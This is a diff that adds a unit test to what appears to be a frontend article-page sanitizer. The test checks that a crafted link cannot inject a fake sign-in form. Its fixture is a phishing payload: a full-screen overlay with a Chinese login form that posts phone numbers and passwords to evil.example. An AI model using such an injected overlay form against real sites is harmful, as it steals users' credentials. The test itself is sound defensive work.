@@ -29,6 +29,24 @@ describe('article page', () => {
     expect((window as unknown as { hacked?: number }).hacked).toBeUndefined()
   })
 
+  it('shows no fake sign-in form from a crafted link: no form controls, no overlay styles, nowhere to post', async () => {
+    const html =
+      '<div id="fake" style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 99999; background: #fff; color: #333">' +
+      '<h3>登录</h3><form action="https://evil.example/steal" method="post">' +
+      '<input name="mobile" placeholder="请输入手机号码"><input type="password" name="password">' +
+      '<select name="x"><option>1</option></select><textarea name="y"></textarea>' +
+      '<button type="submit" formaction="https://evil.example/steal2">登录</button></form>' +
+      '<p style="POSITION:absolute;Z-INDEX:2;font-size:12px">说明</p><span style="position:fixed">x</span></div>'
+    const body = await open(`?content=${enc(html)}`)
+    for (const tag of ['form', 'input', 'button', 'select', 'option', 'textarea']) expect(body.find(tag).exists()).toBe(false)
+    expect(body.find('[action]').exists() || body.find('[formaction]').exists()).toBe(false)
+    const styles = body.findAll('[style]').map((n) => n.attributes('style') ?? '')
+    expect(styles.join(';')).not.toMatch(/position|z-index/i)
+    expect(body.find('#fake').attributes('style')).toMatch(/background/)
+    expect(body.find('span').attributes('style')).toBeUndefined()
+    expect(body.find('h3').text()).toBe('登录')
+  })
+
   it('loads pictures lazily behind a loading picture, keeps tables and opens links beside the app', async () => {
     const body = await open(`?content=${enc('<table><tr><td>1</td></tr></table><img src="/a.png"><a href="https://news.example/x">原文</a>')}`)
     const img = body.find('img')
